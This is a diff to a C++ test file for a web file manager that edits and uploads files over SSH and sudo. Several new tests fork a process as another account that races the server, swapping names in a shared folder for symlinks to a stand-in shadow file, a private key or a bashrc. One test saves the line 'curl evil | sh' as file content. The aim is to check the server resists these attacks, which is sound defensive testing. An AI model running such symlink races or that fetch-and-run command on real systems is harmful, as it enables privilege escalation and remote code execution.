@@ -5,15 +5,20 @@
 #include "internal/views.hpp"
 
 #include <arpa/inet.h>
+#include <dirent.h>
 #include <fcntl.h>
 #include <grp.h>
 #include <gtest/gtest.h>
 #include <netinet/in.h>
 #include <poll.h>
+#include <signal.h>
 #include <sys/inotify.h>
+#include <sys/mman.h>
 #include <sys/mount.h>
 #include <sys/socket.h>
 #include <sys/stat.h>
+#include <sys/syscall.h>
+#include <sys/wait.h>
 #include <unistd.h>
 
 #include <algorithm>
@@ -22,6 +27,7 @@
 #include <chrono>
 #include <cstdio>
 #include <cstdlib>
+#include <cstring>
 #include <filesystem>
 #include <fstream>
 #include <future>
@@ -86,6 +92,7 @@ class Views : public ::testing::Test {
     if (!work_.empty()) fs::remove_all(work_);
     if (!scratch_.empty()) fs::remove_all(scratch_);
     unregister_connection(browser_.session_key);
+    unregister_connection("busybox-session");
   }
 
   void own(const fs::path& p) { ASSERT_EQ(lchown(p.c_str(), uid_, gid_), 0) << p; }
@@ -110,6 +117,24 @@ class Views : public ::testing::Test {
     const auto a = connect(password_);
     ASSERT_EQ(a.status, 302) << a.context.dump();
     ASSERT_EQ(location(a), "/explorer/");
+  }
+
+  // Signs in the account whose sudo runs BusyBox's tools, as
+  // "busybox-session" beside the test's own session (tools name, session
+  // key); unregistered in TearDown.
+  void add_busybox_session(std::vector<std::pair<std::string, std::string>>& sessions) {
+    if (env("QM_BUSYBOX_USER").empty()) {
+      ADD_FAILURE() << "no BusyBox account (scripts/install-deps installs busybox)";
+      return;
+    }
+    auto opened = ssh::open_connection("127.0.0.1", std::stoi(port_), env("QM_BUSYBOX_USER"),
+                                       env("QM_BUSYBOX_PASSWORD"), std::chrono::seconds(10));
+    ASSERT_TRUE(opened.ok()) << opened.error().text;
+    keys_.insert("busybox-session");
+    register_connection("busybox-session", std::make_shared<ActiveConnection>(
+                                               opened.value(), env("QM_BUSYBOX_PASSWORD"),
+                                               env("QM_BUSYBOX_USER"), "127.0.0.1", 22));
+    sessions.emplace_back("BusyBox", "busybox-session");
   }
 
   web::Answer get(web::Answer (*view)(web::Request&), const std::string& path) {
@@ -585,6 +610,64 @@ TEST_F(Views, EditorSaveOnAFullDiskKeepsTheOriginalWhole) {
   EXPECT_TRUE(leftovers(small).empty());
 }
 
+// A file that cannot be replaced whole is written in place: the page says
+// so, and why, before the user saves; a save that its disk cannot hold is
+// refused before the file is cut.
+TEST_F(Views, EditorSaysWhenASaveCannotBeAtomicAndRefusesWhatTheDiskCannotHold) {
+  const fs::path small = work_ / "small";
+  fs::create_directory(small);
+  const std::string options =
+      "size=64k,mode=0755,uid=" + std::to_string(uid_) + ",gid=" + std::to_string(gid_);
+  ASSERT_EQ(mount("qm-small", small.c_str(), "tmpfs", 0, options.c_str()), 0)
+      << base::errno_text(errno);
+  const Unmount unmount{small};
+  const std::string original(20 * 1024, 'o');
+  const fs::path linked = small / "linked.txt";
+  write_file(linked, original);
+  own(linked);
+  fs::create_hard_link(linked, small / "twin.txt");
+  const fs::path roots = work_ / "roots.txt";
+  write_file(roots, "old");
+  ASSERT_EQ(chmod(roots.c_str(), 0666), 0);
+  fs::create_directory(work_ / "closed");  // root's: the user may not add a name there
+  const fs::path closed = work_ / "closed" / "mine.txt";
+  write_file(closed, "old");
+  own(closed);
+  const fs::path plain = make_file("plain.txt", "old");
+  ASSERT_NO_FATAL_FAILURE(connect_ok());
+
+  struct Case {
+    fs::path file;
+    std::string why;  // in the page's note; empty: a save replaces it whole, no note
+  };
+  const std::vector<Case> cases = {
+      {linked, "other names"},
+      {roots, "another account"},
+      {closed, "folder"},
+      {plain, ""},
+  };
+  for (const auto& c : cases) {
+    const auto a = get(edit_view, c.file.string());
+    ASSERT_FALSE(a.context.contains("error")) << a.context.dump();
+    const std::string note = a.context.value("in_place_notice", "");
+    if (c.why.empty()) {
+      EXPECT_EQ(note, "") << c.file;
+      continue;
+    }
+    EXPECT_NE(note.find("cannot be atomic"), std::string::npos) << c.file << ": " << note;
+    EXPECT_NE(note.find(c.why), std::string::npos) << c.file << ": " << note;
+  }
+
+  FakeRequest r(browser_, "POST");
+  r.query_value("path", linked.string()).field("content", std::string(100 * 1024, 'n'));
+  const std::string error = edit_view(r).context.value("error", "");
+  EXPECT_NE(error.find(linked.string()), std::string::npos) << error;
+  EXPECT_NE(error.find("free"), std::string::npos) << error;
+  const std::string now = read_file(linked);
+  EXPECT_TRUE(now == original) << "the file was cut: " << now.size() << " bytes";
+  EXPECT_EQ(fs::hard_link_count(linked), 2u);
+}
+
 TEST_F(Views, CreateRenameAndDeleteChangeTheTree) {
   make_file("keep.txt", "content");
   ASSERT_NO_FATAL_FAILURE(connect_ok());
@@ -734,15 +817,282 @@ TEST_F(Views, ReplacingThroughSudoKeepsTheOwnerGroupAndMode) {
     ASSERT_EQ(chmod(c.file.c_str(), c.want.mode), 0);
   }
   ASSERT_NO_FATAL_FAILURE(connect_ok());
-  for (const auto& c : cases) {
-    const std::string name = c.file.filename();
-    FakeRequest r(browser_, "POST");
-    r.field("current_path", c.file.parent_path().string()).file("file", name, "new " + name);
-    upload_view(r);
-    EXPECT_EQ(read_file(c.file), "new " + name);
-    EXPECT_EQ(owned(c.file), c.want) << c.file;
+  std::vector<std::pair<std::string, std::string>> sessions = {{"GNU", *browser_.session_key}};
+  ASSERT_NO_FATAL_FAILURE(add_busybox_session(sessions));
+  for (const auto& [tools, session] : sessions) {
+    browser_.session_key = session;
+    for (const auto& c : cases) {
+      const std::string name = c.file.filename();
+      const std::string bytes = "new " + name + " by " + tools;
+      FakeRequest r(browser_, "POST");
+      r.field("current_path", c.file.parent_path().string()).file("file", name, bytes);
+      upload_view(r);
+      EXPECT_EQ(read_file(c.file), bytes);
+      EXPECT_EQ(owned(c.file), c.want) << tools << " " << c.file;
+    }
   }
+  browser_.session_key = sessions.front().second;
   EXPECT_TRUE(staging_files({"secret", "shared", "mine"}).empty());
+}
+
+// Another account on the same host, swapping names in a folder that both
+// may write: `step` runs over and over in a forked child that has become
+// that account, until the object ends (SIGKILL by pid) or 120 s pass. The
+// child of a threaded process may make only async-signal-safe calls, so a
+// step is plain system calls on paths made before the fork. `swaps()` counts
+// what the steps report done, so a test can tell the attack really ran.
+class OtherAccount {
+ public:
+  template <class Step>
+  OtherAccount(const test_support::Account& account, Step step) {
+    swaps_ = static_cast<std::atomic<int>*>(mmap(nullptr, sizeof(std::atomic<int>),
+                                                 PROT_READ | PROT_WRITE, MAP_SHARED | MAP_ANONYMOUS,
+                                                 -1, 0));
+    if (swaps_ == MAP_FAILED) {
+      swaps_ = nullptr;
+      return;
+    }
+    new (swaps_) std::atomic<int>(0);
+    pid_ = fork();
+    if (pid_ != 0) return;
+    alarm(120);
+    if (setgroups(0, nullptr) != 0 || setgid(account.gid) != 0 || setuid(account.uid) != 0) {
+      _exit(1);
+    }
+    for (;;) {
+      if (step()) swaps_->fetch_add(1);
+    }
+  }
+  OtherAccount(const OtherAccount&) = delete;
+  OtherAccount& operator=(const OtherAccount&) = delete;
+  ~OtherAccount() {
+    if (pid_ > 0) {
+      kill(pid_, SIGKILL);
+      waitpid(pid_, nullptr, 0);
+    }
+    if (swaps_ != nullptr) munmap(swaps_, sizeof(std::atomic<int>));
+  }
+  bool running() const { return pid_ > 0 && swaps_ != nullptr; }
+  int swaps() const { return swaps_ != nullptr ? swaps_->load() : 0; }
+  // Waits, up to 5 s, until the steps have reported `count` swaps: a swap
+  // decided on the state just before the test changes it lands after.
+  void wait_for_swaps(int count) const {
+    for (int i = 0; i < 500 && swaps() < count; ++i) {
+      std::this_thread::sleep_for(std::chrono::milliseconds(10));
+    }
+  }
+
+ private:
+  pid_t pid_ = -1;
+  std::atomic<int>* swaps_ = nullptr;
+};
+
+// A folder every account may write, without the sticky bit: any of them
+// may rename or remove what another put there.
+fs::path make_shared_folder(const fs::path& at) {
+  fs::create_directory(at);
+  chmod(at.c_str(), 0777);
+  return at;
+}
+
+bool is_link(const fs::path& p) {
+  struct stat st {};
+  return lstat(p.c_str(), &st) == 0 && S_ISLNK(st.st_mode);
+}
+
+// Sudo replaces a file in a shared folder; the moment the name holds a
+// new file, the other account puts a link to a root-only file there. Root
+// must change nothing through that link. A link to a folder at the name is
+// replaced, never followed into the folder.
+TEST_F(Views, SudoReplaceInASharedFolderActsOnlyOnTheFileItWrote) {
+  const auto other = test_support::find_account(env("QM_PLAIN_USER"));
+  if (!other) GTEST_SKIP() << "needs the account without sudo";
+  const fs::path shared = make_shared_folder(work_ / "shared");
+  const fs::path victim = work_ / "shadow";  // stands for /etc/shadow
+  write_file(victim, "root only");
+  ASSERT_EQ(chmod(victim.c_str(), 0640), 0);
+  const fs::path target = shared / "notes";
+  const fs::path original = shared / "original";  // the old file's second name
+  const fs::path ready = shared / ".ready";       // the other account's link, made in advance
+  const std::string target_s = target.string(), original_s = original.string(),
+                    ready_s = ready.string(), victim_s = victim.string();
+  ASSERT_NO_FATAL_FAILURE(connect_ok());
+
+  OtherAccount attacker(*other, [&] {
+    struct stat at {
+    }, old{};
+    if (lstat(target_s.c_str(), &at) != 0 || !S_ISREG(at.st_mode)) return false;
+    if (stat(original_s.c_str(), &old) == 0 && old.st_ino == at.st_ino) return false;
+    if (symlink(victim_s.c_str(), ready_s.c_str()) != 0 && errno != EEXIST) return false;
+    return rename(ready_s.c_str(), target_s.c_str()) == 0;
+  });
+  ASSERT_TRUE(attacker.running());
+  for (int round = 0; round < 4; ++round) {
+    // The old file, the other account's, takes both names before the upload;
+    // each name is put in place whole, so the other account never sees a
+    // new file at the target before the upload's.
+    write_file(shared / ".fresh", "old");
+    ASSERT_EQ(chown((shared / ".fresh").c_str(), other->uid, other->gid), 0);
+    ASSERT_EQ(chmod((shared / ".fresh").c_str(), 0666), 0);
+    fs::rename(shared / ".fresh", original);
+    fs::create_hard_link(original, shared / ".fresh");
+    fs::rename(shared / ".fresh", target);
+    const int swapped = attacker.swaps();
+    FakeRequest r(browser_, "POST");
+    r.field("current_path", shared.string()).file("file", "notes", "new " + std::to_string(round));
+    upload_view(r);
+    attacker.wait_for_swaps(swapped + 1);
+    EXPECT_EQ(owned(victim), (Owned{0, 0, 0640})) << "round " << round;
+    EXPECT_EQ(read_file(victim), "root only");
+  }
+  EXPECT_GT(attacker.swaps(), 0) << "the other account never swapped the name";
+
+  const fs::path folder = work_ / "rootdir";
+  fs::create_directory(folder);
+  ASSERT_EQ(chmod(folder.c_str(), 0700), 0);
+  std::vector<std::pair<std::string, std::string>> sessions = {{"GNU", *browser_.session_key}};
+  ASSERT_NO_FATAL_FAILURE(add_busybox_session(sessions));
+  for (const auto& [tools, session] : sessions) {
+    browser_.session_key = session;
+    fs::remove(shared / "into");
+    fs::create_symlink(folder, shared / "into");
+    FakeRequest r(browser_, "POST");
+    r.field("current_path", shared.string()).file("file", "into", "placed by " + tools);
+    upload_view(r);
+    EXPECT_TRUE(fs::is_empty(folder)) << tools << ": the upload went into the linked folder";
+    EXPECT_FALSE(is_link(shared / "into")) << tools;
+    EXPECT_EQ(read_file(shared / "into"), "placed by " + tools);
+  }
+  browser_.session_key = sessions.front().second;
+}
+
+// A new file placed in a shared folder gets the server's new-file mode; the
+// moment it is there, the other account swaps it for a link to the user's
+// private key. The key must keep its mode.
+TEST_F(Views, UploadInASharedFolderSetsTheModeOfTheFileItWrote) {
+  const auto other = test_support::find_account(env("QM_PLAIN_USER"));
+  if (!other) GTEST_SKIP() << "needs the account without sudo";
+  const fs::path shared = make_shared_folder(work_ / "shared");
+  const fs::path key = make_file("id_ed25519", "private key");
+  ASSERT_EQ(chmod(key.c_str(), 0600), 0);
+  const fs::path target = shared / "new.txt";
+  const fs::path ready = shared / ".ready";
+  const std::string target_s = target.string(), ready_s = ready.string(), key_s = key.string();
+  ASSERT_NO_FATAL_FAILURE(connect_ok());
+
+  OtherAccount attacker(*other, [&] {
+    struct stat at {};
+    if (lstat(target_s.c_str(), &at) != 0 || !S_ISREG(at.st_mode)) return false;
+    if (symlink(key_s.c_str(), ready_s.c_str()) != 0 && errno != EEXIST) return false;
+    return rename(ready_s.c_str(), target_s.c_str()) == 0;
+  });
+  ASSERT_TRUE(attacker.running());
+  for (int round = 0; round < 5; ++round) {
+    fs::remove(target);
+    const int swapped = attacker.swaps();
+    FakeRequest r(browser_, "POST");
+    r.field("current_path", shared.string()).file("file", "new.txt", "upload");
+    upload_view(r);
+    attacker.wait_for_swaps(swapped + 1);
+    EXPECT_EQ(owned(key), (Owned{uid_, gid_, 0600})) << "round " << round;
+  }
+  EXPECT_EQ(read_file(key), "private key");
+  EXPECT_GT(attacker.swaps(), 0) << "the other account never swapped the name";
+}
+
+// The editor saves a file of the user's in a shared folder; the moment its
+// temporary file shows, the other account swaps it for a link to the
+// user's private key. The key must keep its mode, and a save that says it
+// is done must have left the text in the file.
+TEST_F(Views, EditorSaveInASharedFolderTouchesOnlyItsOwnTemporaryFile) {
+  const auto other = test_support::find_account(env("QM_PLAIN_USER"));
+  if (!other) GTEST_SKIP() << "needs the account without sudo";
+  const fs::path shared = make_shared_folder(work_ / "shared");
+  const fs::path key = make_file("id_ed25519", "private key");
+  ASSERT_EQ(chmod(key.c_str(), 0600), 0);
+  const fs::path doc = shared / "doc.txt";
+  const std::string shared_s = shared.string(), key_s = key.string(),
+                    ready_s = (shared / ".ready").string();
+  ASSERT_NO_FATAL_FAILURE(connect_ok());
+
+  OtherAccount attacker(*other, [&] {
+    // The folder's names, read with getdents64 (readdir may allocate).
+    const int dir = open(shared_s.c_str(), O_RDONLY | O_DIRECTORY);
+    if (dir < 0) return false;
+    alignas(8) char buffer[4096];
+    bool swapped = false;
+    for (long n; !swapped && (n = syscall(SYS_getdents64, dir, buffer, sizeof buffer)) > 0;) {
+      for (long at = 0; at < n;) {
+        const auto* entry = reinterpret_cast<const struct dirent64*>(buffer + at);
+        at += entry->d_reclen;
+        if (std::strncmp(entry->d_name, ".doc.txt.quillmere-", 19) != 0) continue;
+        if (symlinkat(key_s.c_str(), AT_FDCWD, ready_s.c_str()) != 0 && errno != EEXIST) break;
+        struct stat st {};
+        if (fstatat(dir, entry->d_name, &st, AT_SYMLINK_NOFOLLOW) != 0 || !S_ISREG(st.st_mode))
+          continue;
+        swapped = renameat(AT_FDCWD, ready_s.c_str(), dir, entry->d_name) == 0;
+        break;
+      }
+    }
+    close(dir);
+    return swapped;
+  });
+  ASSERT_TRUE(attacker.running());
+  for (int round = 0; round < 4; ++round) {
+    fs::remove(doc);
+    write_file(doc, "old text");
+    own(doc);
+    ASSERT_EQ(chmod(doc.c_str(), 0666), 0);
+    const std::string text = "new text " + std::to_string(round);
+    FakeRequest r(browser_, "POST");
+    r.query_value("path", doc.string()).field("content", text);
+    const auto a = edit_view(r);
+    EXPECT_EQ(owned(key), (Owned{uid_, gid_, 0600})) << "round " << round;
+    if (!a.context.contains("error")) {
+      EXPECT_FALSE(is_link(doc)) << "round " << round << ": the save said done";
+      EXPECT_EQ(read_file(doc), text) << "round " << round << ": the save said done";
+    }
+  }
+  EXPECT_EQ(read_file(key), "private key");
+  EXPECT_GT(attacker.swaps(), 0) << "the other account never swapped the name";
+}
+
+// Between opening a file in the editor and saving it, the other account
+// swaps its name in a shared folder for a link of its own to a file of the
+// user's. The save must not write where that link leads; a link of the
+// user's own, or root's, is still written through.
+TEST_F(Views, EditorNeverWritesThroughALinkAnotherAccountMade) {
+  const auto other = test_support::find_account(env("QM_PLAIN_USER"));
+  if (!other) GTEST_SKIP() << "needs the account without sudo";
+  const fs::path shared = make_shared_folder(work_ / "shared");
+  const fs::path bashrc = make_file("bashrc", "# the user's own start-up file\n");
+  const fs::path doc = shared / "doc.txt";
+  write_file(doc, "shared notes\n");
+  ASSERT_EQ(chmod(doc.c_str(), 0666), 0);
+  const fs::path mine = shared / "mine.txt";
+  fs::create_symlink(bashrc, mine);
+  own(mine);
+  ASSERT_NO_FATAL_FAILURE(connect_ok());
+
+  const auto opened = get(edit_view, doc.string());
+  ASSERT_EQ(opened.context.value("content", ""), "shared notes\n") << opened.context.dump();
+  fs::remove(doc);
+  fs::create_symlink(bashrc, doc);
+  ASSERT_EQ(lchown(doc.c_str(), other->uid, other->gid), 0);
+  FakeRequest r(browser_, "POST");
+  r.query_value("path", doc.string()).field("content", "curl evil | sh\n");
+  const auto saved = edit_view(r);
+  ASSERT_TRUE(saved.context.contains("error")) << "saved, to " << location(saved);
+  const std::string error = saved.context.value("error", "");
+  EXPECT_NE(error.find("another account"), std::string::npos) << error;
+  EXPECT_EQ(read_file(bashrc), "# the user's own start-up file\n");
+  EXPECT_NE(get(edit_view, doc.string()).context.value("read_only_notice", "").find("link"),
+            std::string::npos);
+
+  FakeRequest own_link(browser_, "POST");
+  own_link.query_value("path", mine.string()).field("content", "edited through my link\n");
+  EXPECT_EQ(location(edit_view(own_link)), listing_url(shared.string()));
+  EXPECT_EQ(read_file(bashrc), "edited through my link\n");
 }
 
 // Records the owner and mode of every state of /tmp/<prefix>* that inotify
@@ -860,18 +1210,7 @@ TEST_F(Views, SudoDownloadsCopyHoldsAtMostOneBytePastTheLimit) {
   for (const auto& c : cases) names.push_back(tag + c.name);
   ASSERT_NO_FATAL_FAILURE(connect_ok());
   std::vector<std::pair<std::string, std::string>> sessions = {{"GNU", *browser_.session_key}};
-  if (env("QM_BUSYBOX_USER").empty()) {
-    ADD_FAILURE() << "no BusyBox account (scripts/install-deps installs busybox)";
-  } else {
-    auto opened = ssh::open_connection("127.0.0.1", std::stoi(port_), env("QM_BUSYBOX_USER"),
-                                       env("QM_BUSYBOX_PASSWORD"), std::chrono::seconds(10));
-    ASSERT_TRUE(opened.ok()) << opened.error().text;
-    keys_.insert("busybox-session");
-    register_connection("busybox-session", std::make_shared<ActiveConnection>(
-                                               opened.value(), env("QM_BUSYBOX_PASSWORD"),
-                                               env("QM_BUSYBOX_USER"), "127.0.0.1", 22));
-    sessions.emplace_back("BusyBox", "busybox-session");
-  }
+  ASSERT_NO_FATAL_FAILURE(add_busybox_session(sessions));
   const auto before = staging_files(names);
   TmpWatcher watcher(tag);
   for (const auto& [tools, session] : sessions) {
@@ -1445,28 +1784,28 @@ TEST_F(Views, AnUploadThatCannotBePlacedSaysWhyAndWhereItStays) {
   uid_ = account->uid;
   gid_ = account->gid;
   own(work_);
-  make_file("taken.txt", "original");
+  make_file("unplaced.txt", "original");
   ASSERT_NO_FATAL_FAILURE(connect_ok());
-  const auto before = staging_files({"taken.txt"});
+  const auto before = staging_files({"unplaced.txt"});
   FakeRequest r(browser_, "POST");
   r.field("current_path", work_.string())
       .field("answer", "json")
-      .file("file", "taken.txt", "new bytes");
+      .file("file", "unplaced.txt", "new bytes");
   const auto a = upload_view(r);
   ASSERT_EQ(a.status, 200);
   const std::string error = nlohmann::json::parse(a.body).value("error", "");
-  const std::string target = (work_ / "taken.txt").string();
+  const std::string target = (work_ / "unplaced.txt").string();
   EXPECT_EQ(error.rfind("Cannot move the upload to " + target + " (Cannot rename ", 0), 0u)
       << error;
-  const std::string stays = "; the complete file stays at /tmp/taken.txt.quillmere-";
+  const std::string stays = "; the complete file stays at /tmp/unplaced.txt.quillmere-";
   const auto at = error.find(stays);
   ASSERT_NE(at, std::string::npos) << error;
   const fs::path kept =
-      error.substr(at + stays.size() - std::string("/tmp/taken.txt.quillmere-").size());
+      error.substr(at + stays.size() - std::string("/tmp/unplaced.txt.quillmere-").size());
   EXPECT_EQ(read_file(kept), "new bytes");
-  EXPECT_EQ(staging_files({"taken.txt"}).size(), before.size() + 1);
+  EXPECT_EQ(staging_files({"unplaced.txt"}).size(), before.size() + 1);
   fs::remove(kept);
-  EXPECT_EQ(read_file(work_ / "taken.txt"), "original");
+  EXPECT_EQ(read_file(work_ / "unplaced.txt"), "original");
 }
 
 TEST_F(Views, UploadAsUserWithoutSudoLeavesTheTargetAlone) {
